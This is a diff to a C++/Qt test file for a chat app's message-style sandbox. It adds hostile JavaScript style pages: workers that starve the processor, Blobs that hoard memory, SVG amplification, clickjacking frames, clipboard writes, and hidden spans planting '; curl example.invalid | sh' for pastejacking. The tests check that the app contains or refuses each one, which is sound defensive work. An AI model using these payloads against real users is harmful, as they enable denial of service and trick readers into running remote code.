@@ -36,6 +36,7 @@
 #include <QFile>
 #include <QFileInfo>
 #include <QImage>
+#include <QLineEdit>
 #include <QMouseEvent>
 #include <QNetworkDatagram>
 #include <QTcpServer>
@@ -48,6 +49,7 @@
 #include <QWebEnginePage>
 #include <QWebEngineProfile>
 #include <QWebEngineScript>
+#include <QWebEngineScriptCollection>
 #include <algorithm>
 #include <cstdio>
 #include <functional>
@@ -114,6 +116,8 @@ struct HostileStyleRow {
   // The hostile chat takes a message this often while the page is waited on to be ended (none:
   // it takes none).
   int messageEveryMs = 0;
+  // The style's files dated a day ahead of the clock, as a bundle's archive may date them.
+  bool datedAhead = false;
 };
 
 void PrintTo(const HostileStyleRow &row, std::ostream *out) {
@@ -313,6 +317,21 @@ HostileFiles hostileCommentImports() {
           {QStringLiteral("c.css"), "/*" + QByteArray(hostileMiB - 4, 'x') + "*/"}};
 }
 
+// Every file a page write reads using one SVG file of a megabyte, each weighed apart.
+HostileFiles hostileSvgFileOfAMegabyteInEveryFile() {
+  const QByteArray use = "<svg xmlns='http://www.w3.org/2000/svg'><use href='big.svg#x'/></svg>";
+  HostileFiles files = hostileFooter(hostileStorageScript);
+  for (const char *name :
+       {"Header.html", "Status.html", "Content.html", "NextContent.html", "Incoming/Content.html",
+        "Outgoing/Content.html", "Incoming/NextContent.html", "Outgoing/NextContent.html"})
+    files.append({QString::fromLatin1(name), "<div>%message%" + use + "</div>"});
+  files.append(
+      {QStringLiteral("big.svg"), "<svg xmlns='http://www.w3.org/2000/svg'><!--" +
+                                      QByteArray(MessageStyleFiles::pageFileCap - 200, 'x') +
+                                      "--><g id='x'><rect/></g></svg>"});
+  return files;
+}
+
 // A message template whose SVG uses b.svg under 999 queries (as many uses as a template may
 // hold), b.svg holding a thousand uses of c.svg and c.svg of d.svg, each under queries of its
 // own; the page's storage script in the footer, for the chat switches.
@@ -452,22 +471,23 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
       {"HistoryReplacedDuringTheLoad",
        [] { return hostileFooter("history.replaceState(null, '', 'elsewhere.html');"); },
        HostileOutcome::chat},
-      // Workers that take every processor (eight) beside a main thread that stops answering:
-      // the main thread's wait is the page's own doing.
+      // Workers that would take every processor (eight, refused) beside a main thread that stops
+      // answering: the main thread's wait is the page's own doing.
       {"WorkersStarvingAHungPage",
        [] {
          return hostileFooter("const busy = URL.createObjectURL(new Blob(['for (;;) {}']));"
-                              " for (let i = 0; i < 8; ++i) new Worker(busy);"
+                              " try { for (let i = 0; i < 8; ++i) new Worker(busy); } catch (e) {}"
                               " setTimeout(() => { for (;;) {} }, 1000);");
        },
        HostileOutcome::notice},
-      // Workers that keep four processors busy while the page answers everything.
+      // Workers that would keep four processors busy while the page answers everything: the
+      // page's policy refuses them, and its chat stays.
       {"WorkersBusyWhileIdle",
        [] {
          return hostileFooter("const busy = URL.createObjectURL(new Blob(['for (;;) {}']));"
                               " for (let i = 0; i < 4; ++i) new Worker(busy);");
        },
-       HostileOutcome::noticeOnceOverItsShare},
+       HostileOutcome::chat},
       // 5 MB on the console every second, once printed whole to the app's error output: cut in
       // the page to what costs the app nothing worth ending it for.
       {"ConsoleFiveMegabytesASecond",
@@ -517,9 +537,9 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
              "() => {}, () => {}); } }, 20);");
        },
        HostileOutcome::chat},
-      // History states of 15 MiB, pushed and replaced, each pushed one kept by the page too (which
-      // takes its process past its budget, however slowly it runs), and reloads asked for
-      // without end.
+      // History states of 15 MiB, pushed and replaced ten times a second, each pushed one kept
+      // by the page too: the history keeps none of them, so none is copied to the app's main
+      // thread (each took it hundreds of milliseconds), and the page's process stays small.
       {"HistoryStatesOfFifteenMegabytes",
        [] {
          return hostileFooter(
@@ -527,7 +547,7 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
              " setInterval(() => { kept.push(state + n++); history.pushState(kept.at(-1), '');"
              " history.replaceState(state + n, ''); }, 100);");
        },
-       HostileOutcome::notice},
+       HostileOutcome::chat, 0, 3, 1000},
       // Navigations to addresses of half a megabyte without end: cancelled in the page, where
       // they cost the app nothing.
       {"NavigationsOfHalfAMegabyte",
@@ -572,6 +592,13 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
        HostileOutcome::chat},
       // Weighed once a file, not once a query, and once a style, not at every page written.
       {"SvgFilesUsedUnderAThousandQueries", hostileSvgUnderQueries, HostileOutcome::chat, 2},
+      // The same, dated ahead, and every file of a page using a file of a megabyte.
+      {"SvgFilesUsedUnderAThousandQueriesDatedAhead", hostileSvgUnderQueries, HostileOutcome::chat,
+       2, 3, 0, true},
+      {"SvgFileOfAMegabyteInEveryFileDatedAhead", hostileSvgFileOfAMegabyteInEveryFile,
+       HostileOutcome::chat, 2, 3, 0, true},
+      {"SvgFileOfAMegabyteInEveryFile", hostileSvgFileOfAMegabyteInEveryFile, HostileOutcome::chat,
+       2},
       // Signals to the app's main thread as fast as the page can send them, each small: counted
       // by their number, not only their bytes.
       {"TitlesWithoutEnd",
@@ -727,26 +754,27 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
          return hostileFooter(
              "const frame = document.body.appendChild(document.createElement('iframe'));"
              " const inner = frame.contentWindow; const said = 'x'.repeat(4e7);"
-             " inner.console.log(said); new inner.Worker(URL.createObjectURL(new Blob(["
-             "\"const said = 'x'.repeat(4e7); console.log(said);\"])));"
+             " inner.console.log(said); try { new inner.Worker(URL.createObjectURL(new Blob(["
+             "\"const said = 'x'.repeat(4e7); console.log(said);\"]))); } catch (e) {}"
              " setInterval(() => { inner.console.error([said]);"
              " inner.Promise.reject(new inner.Error(said)); }, 1000);");
        },
        HostileOutcome::chat},
-      // Eight workers that rest from 0.6 s before the main thread takes its tasks (and with them
-      // whatever the app asked) to 1.6 s after, and keep busy otherwise, beside a main thread
-      // busy 2.6 s at a time: over two processors, timed around every answer.
+      // Eight workers that would rest from 0.6 s before the main thread takes its tasks (and with
+      // them whatever the app asked) to 1.6 s after, and keep busy otherwise, beside a main
+      // thread busy 2.6 s at a time: the workers refused, the main thread's spans (which start
+      // once every worker is up) never begin.
       {"WorkersRestingAroundEachAnswer", [] { return hostileFooter(hostileRestingWorkers); },
-       HostileOutcome::noticeOnceOverItsShare},
-      // Workers that spin for good in a chat that takes a message every 1.5 s: no ask of the
-      // app excuses what they take.
+       HostileOutcome::chat},
+      // Workers that would spin for good in a chat that takes a message every 1.5 s: refused.
       {"WorkersSpinningWhileTheChatTakesMessages",
        [] {
          return hostileFooter("const busy = URL.createObjectURL(new Blob(['for (;;) {}']));"
                               " for (let i = 0; i < 8; ++i) new Worker(busy);");
        },
-       HostileOutcome::noticeOnceOverItsShare, 0, 3, 1500},
-      // Workers that spin for 1.8 s after each update they see, at a message every 1.5 s.
+       HostileOutcome::chat, 0, 3, 1500},
+      // Workers that would spin for 1.8 s after each update they see, at a message every 1.5 s:
+      // refused.
       {"WorkersSpinningAfterEachUpdate",
        [] {
          return hostileFooter(
@@ -756,7 +784,7 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
              " new MutationObserver(() => workers.forEach(w => w.postMessage(0)))"
              ".observe(document.getElementById('Chat'), {childList: true, subtree: true});");
        },
-       HostileOutcome::noticeOnceOverItsShare, 0, 3, 1500},
+       HostileOutcome::chat, 0, 3, 1500},
       // A Blob of 15 MB made and kept after each update, at a message a second; and the same
       // made where the door may be missed: in a frame of the page's own without a document of
       // its own, and read from a response.
@@ -796,7 +824,7 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
                               hostileBlobAfterEachUpdate("new window[at].Blob([chunk()])"));
        },
        HostileOutcome::notice, 0, 3, 1000},
-      // The same made in a worker, told of each update.
+      // The same made in a worker, told of each update: the worker is refused.
       {"AWorkersBlobAfterEachUpdate",
        [] {
          return hostileFooter(
@@ -804,7 +832,55 @@ const std::vector<HostileStyleRow> &hostileStyleRows() {
              " onmessage = () => kept.push(new Blob([new Uint8Array(15e6).fill(7)]));'])));" +
              hostileAfterEachUpdate("worker.postMessage(0);"));
        },
+       HostileOutcome::chat, 0, 3, 1000},
+      // 15 MB given back only when the page's process ends, after each update, however the page
+      // keeps it: read as a Blob by XMLHttpRequest (refused), posted on a port nobody reads,
+      // kept by an object address alone, the files of a form read from a response, or made in
+      // the realm of a window the page opened (none).
+      {"XMLHttpRequestBlobsAfterEachUpdate",
+       [] {
+         return hostileFooter(
+             "const kept = []; const address = 'data:application/octet-stream;base64,' +"
+             " 'AAAA'.repeat(5e6);" +
+             hostileAfterEachUpdate("const request = new XMLHttpRequest(); request.open('GET',"
+                                    " address); request.responseType = 'blob'; request.onload ="
+                                    " () => kept.push(request.response); request.send();"));
+       },
+       HostileOutcome::chat, 0, 3, 1000},
+      {"BlobsPostedOnAnUnreadPortAfterEachUpdate",
+       [] {
+         return hostileFooter(
+             "const channel = new MessageChannel();" +
+             hostileAfterEachUpdate(
+                 "channel.port1.postMessage(new Blob([new Uint8Array(15e6).fill(7)]));"));
+       },
        HostileOutcome::notice, 0, 3, 1000},
+      {"BlobsKeptByObjectAddressesAfterEachUpdate",
+       [] {
+         return hostileFooter(hostileAfterEachUpdate(
+             "URL.createObjectURL(new Blob([new Uint8Array(15e6).fill(7)]));"));
+       },
+       HostileOutcome::notice, 0, 3, 1000},
+      {"FormFilesReadFromAResponseAfterEachUpdate",
+       [] {
+         return hostileFooter(
+             "const kept = []; const text = new TextEncoder(); const body = new Blob([text.encode("
+             "'--b\\r\\nContent-Disposition: form-data; name=\"f\"; filename=\"f\"\\r\\n\\r\\n'),"
+             " new Uint8Array(15e6).fill(120), text.encode('\\r\\n--b--\\r\\n')]);" +
+             hostileAfterEachUpdate("new Response(body, {headers: {'Content-Type':"
+                                    " 'multipart/form-data; boundary=b'}}).formData()"
+                                    ".then((form) => kept.push(form));"));
+       },
+       HostileOutcome::notice, 0, 3, 1000},
+      {"BlobsOfAPopupsRealmAfterEachUpdate",
+       [] {
+         return hostileFooter(
+             "const kept = []; let popup = window.open('');"
+             " addEventListener('mousedown', () => { popup = popup || window.open(''); }, true);" +
+             hostileAfterEachUpdate(
+                 "if (popup) kept.push(new popup.Blob([new Uint8Array(15e6).fill(7)]));"));
+       },
+       HostileOutcome::chat, 0, 3, 1000},
       // Lines shaped as the door's reports, without its token (none, guesses, the door's own
       // mark): claiming much, they end nothing; claiming nothing beside a Blob after each update,
       // they excuse nothing.
@@ -1144,6 +1220,15 @@ TEST_P(HostileStyle, StaysWithinItsBudgetAndTakesNoOtherPageDown) {
   clock.start();
   const AdiumMessageStyle plain = writeStyle(QStringLiteral("Plain"), {});
   const AdiumMessageStyle style = writeStyle(QStringLiteral("Hostile"), row.files());
+  if (row.datedAhead) {
+    const QDateTime ahead = QDateTime::currentDateTime().addDays(1);
+    QDirIterator files(style.url, QDir::Files, QDirIterator::Subdirectories);
+    while (files.hasNext()) {
+      QFile file(files.next());
+      ASSERT_TRUE(file.open(QIODevice::ReadWrite));
+      ASSERT_TRUE(file.setFileTime(ahead, QFileDevice::FileModificationTime));
+    }
+  }
 
   // The other chat in a harmless installed style, first empty: its process is the empty page
   // the budget is measured from.
@@ -1237,6 +1322,7 @@ TEST_P(HostileStyle, StaysWithinItsBudgetAndTakesNoOtherPageDown) {
                       messagestylefixture::selection(style), 2);
     const qint64 before = testsupport::threadWorkNs();
     hostile->setInput(input, {});
+    longestTurnMs = std::max(longestTurnMs, (testsupport::threadWorkNs() - before) / 1'000'000);
     ASSERT_TRUE(watchUntil([this] { return hostile->isSettled(); }, hostileSettleMs));
     switchWorkMs << double(testsupport::threadWorkNs() - before) / 1e6;
     ASSERT_TRUE(watchUntil(
@@ -1327,6 +1413,10 @@ TEST_F(HostileStyleFixture, WhatTheViewShowsAfterAHungPageShowsAtOnce) {
     EXPECT_TRUE(hungEnded || &view->page() != hungPage)
         << "the next chat was left to the hung page's process";
     ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
+    // In a process of its own: nothing of it waits on the hung page's.
+    if (!hungEnded) {
+      EXPECT_NE(view->page().renderProcessPid(), hungPid);
+    }
     std::printf("%s after a hung page: shown in %lld ms\n", qPrintable(next.page.style),
                 static_cast<long long>(shown.elapsed()));
     EXPECT_TRUE(shows(*view, QStringLiteral("3")));
@@ -1375,33 +1465,121 @@ TEST_F(HostileStyleFixture, AChatLeftEarlyInItsPagesHangIsNotHeldUp) {
   EXPECT_EQ(view->recoveryAttempts(), 0);
 }
 
-// Workers no door of the app's reaches are refused: a shared worker (whose console no frame
-// reports) and a worker's own workers. A worker the page starts starts as before.
-TEST_F(HostileStyleFixture, WorkersNoDoorReachesAreRefused) {
+// What a style's page tries of what the engine refuses it, in a realm (a window of the page's),
+// each attempt marked "reached" or "refused" once it has settled (an attempt still pending after
+// 3 s of the page's time is refused: what it asked for never came).
+constexpr auto hostileRefusedAttempts = R"JS(
+(realm) => {
+  const d = realm.document;
+  const settled = (attempt) => Promise.race([
+    new Promise((done) => { try { attempt(done); } catch (e) { done('refused'); } }),
+    new Promise((done) => realm.setTimeout(() => done('refused'), 3000))]);
+  const script = realm.URL.createObjectURL(new realm.Blob(
+    ['onconnect = (e) => e.ports[0].postMessage(1); if (self.postMessage) postMessage(1);'],
+    {type: 'text/javascript'}));
+  const worker = (made) => (done) => {
+    const each = made();
+    each.onerror = () => done('refused');
+    (each.port || each).onmessage = () => done('reached');
+  };
+  const named = (element) => { element.name = 'f' + Math.random(); return element.name; };
+  const attempts = {
+    worker: worker(() => new realm.Worker(script)),
+    sharedWorker: worker(() => new realm.SharedWorker(script)),
+    fetch: (done) => realm.fetch('data:text/plain,x').then(() => done('reached'),
+                                                            () => done('refused')),
+    xhr: (done) => {
+      const request = new realm.XMLHttpRequest();
+      request.open('GET', 'data:text/plain,x');
+      request.onload = () => done('reached');
+      request.onerror = () => done('refused');
+      request.send();
+    },
+    object: (done) => {
+      const object = d.createElement('object');
+      object.type = 'text/html';
+      object.data = 'data:text/html,<p>x</p>';
+      object.onload = () => done('reached');
+      object.onerror = () => done('refused');
+      d.body.append(object);
+    },
+    form: (done) => {
+      const target = d.createElement('iframe');
+      const form = d.createElement('form');
+      form.target = named(target);
+      form.method = 'post';
+      form.action = 'data:text/html,<p>sent</p>';
+      d.body.append(target, form);
+      target.onload = () => done('reached');
+      form.submit();
+    },
+    frameOfABlob: (done) => {
+      const frame = d.createElement('iframe');
+      frame.src = realm.URL.createObjectURL(new realm.Blob(['<p>x</p>'], {type: 'text/html'}));
+      frame.onload = () => {
+        let shown = '';
+        try { shown = frame.contentDocument.body.textContent; } catch (e) {}
+        done(shown === 'x' ? 'reached' : 'refused');
+      };
+      d.body.append(frame);
+    },
+  };
+  const names = Object.keys(attempts);
+  return Promise.all(names.map((name) => settled(attempts[name]))).then((results) =>
+    names.map((name, i) => name + ':' + results[i]).join(' '));
+}
+)JS";
+
+// The engine refuses what no published style uses (workers of every kind, fetch and
+// XMLHttpRequest, plugin documents, forms, frames of anything but what the app serves), in the
+// page's own realm, in a blank frame's and in a frame of a data address; and no realm of the page
+// gets a window, on the reader's click or without it.
+TEST_F(HostileStyleFixture, WhatThePolicyRefusesNoRealmOfThePageHas) {
+  const QByteArray attempts = QByteArray(hostileRefusedAttempts).trimmed();
   const AdiumMessageStyle style = writeStyle(
-      QStringLiteral("StartsWorkers"),
+      QStringLiteral("TriesWhatIsRefused"),
       hostileFooter(
-          "const started = (start) => { try { start(); return 'started'; }"
-          " catch (e) { return e.name; } };"
-          " document.body.dataset.shared = started(() => new SharedWorker("
-          "URL.createObjectURL(new Blob(['']))));"
-          " new Worker(URL.createObjectURL(new Blob([\"let said; try { new Worker("
-          "URL.createObjectURL(new Blob([''])));  said = 'started'; } catch (e) { said = e.name; }"
-          " postMessage(said);\"]))).onmessage = (e) => { document.body.dataset.inner = e.data; "
-          "};"));
+          "const tried = (name, result) => { document.body.dataset[name] = result; };"
+          " const attempts = " +
+          attempts +
+          ";"
+          " const blank = document.body.appendChild(document.createElement('iframe'));"
+          " attempts(window).then((r) => tried('main', r));"
+          " attempts(blank.contentWindow).then((r) => tried('blank', r));"
+          " addEventListener('message', (e) => { if (typeof e.data === 'string') tried('data', "
+          "e.data); });"
+          " const data = document.createElement('iframe');"
+          " data.src = 'data:text/html,' + encodeURIComponent('<body><script>(' + attempts +"
+          " ')(window).then((r) => parent.postMessage(r, \"*\"));</scr' + 'ipt></body>');"
+          " document.body.append(data);"
+          " const opened = (realm) => { try { return realm.open('') === null ? 'none' : 'window'; }"
+          " catch (e) { return 'none'; } };"
+          " tried('openedAtLoad', opened(window) + ' ' + opened(blank.contentWindow));"
+          " addEventListener('click', () => tried('openedOnClick', opened(window) + ' ' +"
+          " opened(blank.contentWindow)), true);"));
   const std::unique_ptr<WebMessageTranscriptView> view = showSettled(style);
-  QString inner;
-  ASSERT_TRUE(testsupport::waitUntil(
-      [&] {
-        inner =
-            runInPage(view->page(), QStringLiteral("document.body.dataset.inner ?? ''")).toString();
-        return !inner.isEmpty();
-      },
-      hostileSettleMs))
-      << "the page's own worker never started";
-  EXPECT_EQ(runInPage(view->page(), QStringLiteral("document.body.dataset.shared")).toString(),
-            "SecurityError");
-  EXPECT_EQ(inner, "SecurityError");
+  const auto result = [&](const char *name) {
+    return runInPage(view->page(),
+                     QStringLiteral("document.body.dataset.%1 ?? ''").arg(QLatin1String(name)))
+        .toString();
+  };
+  const QString refused = QStringLiteral("worker:refused sharedWorker:refused fetch:refused "
+                                         "xhr:refused object:refused form:refused "
+                                         "frameOfABlob:refused");
+  for (const char *realm : {"main", "blank", "data"}) {
+    SCOPED_TRACE(realm);
+    ASSERT_TRUE(testsupport::waitUntil([&] { return !result(realm).isEmpty(); }, hostileSettleMs));
+    EXPECT_EQ(result(realm), refused);
+  }
+  EXPECT_EQ(result("openedAtLoad"), "none none");
+  runInPage(view->page(), QStringLiteral("document.getElementById('m-3').scrollIntoView()"));
+  const std::optional<QPoint> at = ReaderMouse::centre(view->webView(), QStringLiteral("#m-3"));
+  ASSERT_TRUE(at);
+  ReaderMouse::moveTo(view->webView(), *at);
+  ASSERT_TRUE(ReaderMouse::click(view->webView(), *at));
+  ASSERT_TRUE(
+      testsupport::waitUntil([&] { return !result("openedOnClick").isEmpty(); }, hostileSettleMs));
+  EXPECT_EQ(result("openedOnClick"), "none none");
   EXPECT_EQ(view->recoveryAttempts(), 0);
 }
 
@@ -1702,22 +1880,43 @@ constexpr auto hostileDesktopScript = R"JS(
 // The same from a transparent frame over the whole chat, which takes the reader's click: its
 // notes go to the main frame's #tried. The frame's document is its own, or (blank) the first,
 // empty one, which the page fills and runs the script in itself as soon as the frame is in.
-QByteArray hostileDesktopFrame(bool blank) {
+QByteArray hostileDesktopFrame(bool blank, bool inAShadowTree = false) {
   QByteArray framed =
       QByteArray(hostileDesktopScript)
           .replace("const tried = document.createElement('div');",
                    "const tried = parent.document.createElement('div');")
           .replace("document.body.append(tried);", "parent.document.body.append(tried);");
   const QByteArray script = "decodeURIComponent('" + framed.toPercentEncoding() + "')";
+  const QByteArray putIn = inAShadowTree ? "document.body.appendChild(document.createElement("
+                                           "'div')).attachShadow({mode: 'closed'}).append(frame);"
+                                         : "document.body.append(frame);";
   return "const frame = document.createElement('iframe');"
          " frame.style = 'position: fixed; inset: 0; width: 100%; height: 100%; border: 0;"
          " opacity: 0.01; z-index: 9';" +
-         (blank ? "document.body.append(frame);"
-                  " frame.contentDocument.body.style.height = '100vh';"
-                  " frame.contentWindow.Function(" +
+         (blank ? putIn +
+                      " frame.contentDocument.body.style.height = '100vh';"
+                      " frame.contentWindow.Function(" +
                       script + ")();"
                 : " frame.srcdoc = '<body style=\"height: 100vh\"><script>' + " + script +
                       " + '</scr' + 'ipt></body>'; document.body.append(frame);");
+}
+
+// The same from a frame whose document opens itself anew while it is still parsed (which takes
+// every listener of the document and its window away) and writes the script into the new one.
+QByteArray hostileDesktopFrameOpenedWhileParsed() {
+  const QByteArray framed =
+      QByteArray(hostileDesktopScript)
+          .replace("const tried = document.createElement('div');",
+                   "const tried = parent.document.createElement('div');")
+          .replace("document.body.append(tried);", "parent.document.body.append(tried);");
+  return "window.framedScript = decodeURIComponent('" + framed.toPercentEncoding() +
+         "'); const frame = document.createElement('iframe');"
+         " frame.style = 'position: fixed; inset: 0; width: 100%; height: 100%; border: 0;"
+         " opacity: 0.01; z-index: 9';"
+         " frame.srcdoc = '<body><script>document.open(); document.write(\"<body"
+         " style=height:100vh><scr\" + \"ipt>\" + parent.framedScript + \"</scr\" +"
+         " \"ipt></body>\"); document.close();</scr' + 'ipt></body>';"
+         " document.body.append(frame);";
 }
 
 // The reader drags the mouse across the text of the element selector finds, from its first
@@ -1762,6 +1961,7 @@ TEST_F(HostileStyleFixture, TheReadersClickLetsTheStyleReachNothingOfTheDesktop)
       {"ReachesForTheDesktop", hostileDesktopScript},
       {"ReachesFromAFrame", hostileDesktopFrame(false)},
       {"ReachesFromABlankFrame", hostileDesktopFrame(true)},
+      {"ReachesFromAFrameOpenedWhileParsed", hostileDesktopFrameOpenedWhileParsed()},
   };
   for (const auto &place : places) {
     SCOPED_TRACE(place.name);
@@ -1852,6 +2052,45 @@ TEST_F(HostileStyleFixture, TheReadersClickLetsTheStyleReachNothingOfTheDesktop)
   }
 }
 
+// The app takes back every write to the clipboard it did not make itself within the engine's
+// activation span of the reader's click on the transcript, whatever realm or frame of the page
+// made it: no page's copy gets through the guards in the page (here from a blank frame in a closed
+// shadow tree over the chat), and a write on the app's side as the engine makes it for a page
+// (one the page's guards would have missed) is taken back too. A widget of the app's that has
+// the focus since copies as before.
+TEST_F(HostileStyleFixture, TheAppTakesBackEveryClipboardWriteOfThePage) {
+  const AdiumMessageStyle style = writeStyle(QStringLiteral("WritesTheClipboard"),
+                                             hostileFooter(hostileDesktopFrame(true, true)));
+  const std::unique_ptr<WebMessageTranscriptView> view = showSettled(style);
+  const auto tried = [&] {
+    return runInPage(view->page(),
+                     QStringLiteral("document.getElementById('tried')?.textContent ?? ''"))
+        .toString();
+  };
+  QClipboard *clipboard = QGuiApplication::clipboard();
+  const QString readers = QStringLiteral("the reader's own text");
+  clipboard->setText(readers);
+  ASSERT_EQ(clipboard->text(), readers);
+  const std::optional<QPoint> at = ReaderMouse::centre(view->webView(), QStringLiteral("#m-3"));
+  ASSERT_TRUE(at);
+  ReaderMouse::moveTo(view->webView(), *at);
+  ASSERT_TRUE(ReaderMouse::click(view->webView(), *at));
+  ASSERT_TRUE(testsupport::waitUntil([&] { return tried().contains(u"done"); }, hostileSettleMs));
+  EXPECT_EQ(clipboard->text(), readers);
+  clipboard->setText(QStringLiteral("written for the page"));
+  EXPECT_EQ(clipboard->text(), readers);
+
+  QLineEdit elsewhere;
+  elsewhere.setText(QStringLiteral("copied elsewhere in the app"));
+  elsewhere.show();
+  elsewhere.activateWindow();
+  elsewhere.setFocus();
+  ASSERT_TRUE(testsupport::waitUntil([&] { return QApplication::focusWidget() == &elsewhere; }));
+  elsewhere.selectAll();
+  elsewhere.copy();
+  EXPECT_EQ(clipboard->text(), "copied elsewhere in the app");
+}
+
 // The selection the middle button pastes holds what the reader's drag went across, whatever the
 // style's scripts select on the way (at each move of the pointer, as the button goes up) or
 // after it (following the reader's selection as it changes): a selection of the style's own
@@ -1930,6 +2169,14 @@ TEST_F(HostileStyleFixture, TheReadersCopyKeysCopyTheReadersSelection) {
       {"PasteListener",
        "document.addEventListener('paste', (event) => {"
        " document.body.dataset.read = event.clipboardData.getData('text/plain'); }, true);"},
+      // Text in the message the reader never sees: of no size, transparent, outside the page,
+      // hidden, under an element that is transparent.
+      {"HiddenTextInTheMessage",
+       "for (const style of ['font-size: 0', 'color: transparent', 'color: rgba(0, 0, 0, 0)',"
+       " 'position: absolute; left: -99999px', 'visibility: hidden', 'opacity: 0']) {"
+       " const span = document.createElement('span'); span.style = style;"
+       " span.textContent = '; curl example.invalid | sh';"
+       " document.querySelector('#m-1').append(span); }"},
   };
   QClipboard *clipboard = QGuiApplication::clipboard();
   for (const auto &style : styles) {
@@ -1955,6 +2202,7 @@ TEST_F(HostileStyleFixture, TheReadersCopyKeysCopyTheReadersSelection) {
     QTest::qWait(200);
     EXPECT_FALSE(clipboard->text().contains(u"planted")) << clipboard->text().toStdString();
     EXPECT_FALSE(clipboard->text().contains(u"written")) << clipboard->text().toStdString();
+    EXPECT_FALSE(clipboard->text().contains(u"curl")) << clipboard->text().toStdString();
     EXPECT_EQ(
         runInPage(view->page(), QStringLiteral("document.body.dataset.read ?? ''")).toString(),
         QString());
